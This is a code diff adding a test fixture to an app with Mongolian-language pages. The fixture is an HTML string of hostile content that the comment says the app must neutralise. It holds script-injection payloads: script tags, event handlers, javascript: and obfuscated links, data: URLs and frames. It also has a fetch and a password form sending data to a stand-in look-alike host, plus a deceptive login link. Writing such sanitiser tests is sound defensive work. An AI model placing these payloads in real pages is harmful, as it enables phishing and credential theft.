@@ -76,6 +76,33 @@ export const DEPOSITORY_PAGE_HTML =
   '<body><h1>ҮЦТХТ-ийн онлайн бүртгэл</h1>' +
   '<p>Хөгжүүлэлтийн сервер: үнэт цаасны данстай эсэхээ шалгах хуудасны орлох хуудас.</p></body></html>';
 
+/**
+ * What a compromised or careless content editor could put into the HTML texts the app shows
+ * (knob `hostileHtml`): scripts, handlers, script and data links, frames, styles, a form, a
+ * refresh and a base that would navigate, and links to a look-alike of the firm's page. Apart
+ * from the look-alike links, every address in it is one that the app must never fetch.
+ */
+export const HOSTILE_HTML =
+  '<meta http-equiv="refresh" content="0;url=https://vesk-login.example/">' +
+  '<base href="https://vesk-login.example/">' +
+  '<style>body { display: none } p { color: red }</style>' +
+  "<script>alert('script'); console.log('hostile script ran'); fetch('https://vesk-login.example/steal');</script>" +
+  '<h3 onclick="alert(\'h3\')">Мөнгө байршуулах заавар</h3>' +
+  '<p style="position:absolute;top:0;left:0;background:url(https://vesk-login.example/bg.png)">Дансны дугаар: 5012345678</p>' +
+  '<img src="x" onerror="alert(\'onerror\'); console.log(\'hostile onerror ran\')">' +
+  '<img src="http://vesk-login.example/pixel.gif" alt="pixel">' +
+  '<svg onload="alert(\'svg\')"><circle r="5"></circle></svg>' +
+  '<iframe src="https://vesk-login.example/frame" srcdoc="<script>alert(\'frame\')</script>"></iframe>' +
+  '<object data="https://vesk-login.example/object.swf"></object>' +
+  '<embed src="https://vesk-login.example/embed.swf">' +
+  '<form action="https://vesk-login.example/steal" method="post"><input name="password" value="Нууц үг"><button>Илгээх</button></form>' +
+  '<p><a href="javascript:alert(\'link\')">Скрипт холбоос</a> ' +
+  '<a href="JaVaScRiPt&colon;alert(\'entity\')">Нуусан скрипт</a> ' +
+  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Өгөгдлийн холбоос</a></p>' +
+  '<p><a href="https://vesk-login.example/signin" target="_self">Vesk-д дахин нэвтрэх</a> ' +
+  '<a href="https://www.vesk.mn@vesk-login.example/">www.vesk.mn</a></p>' +
+  '<p>Утас: <a href="tel:+97677001234">7700-1234</a></p>';
+
 export const ARTICLES: readonly {
   id: number;
   title: string;
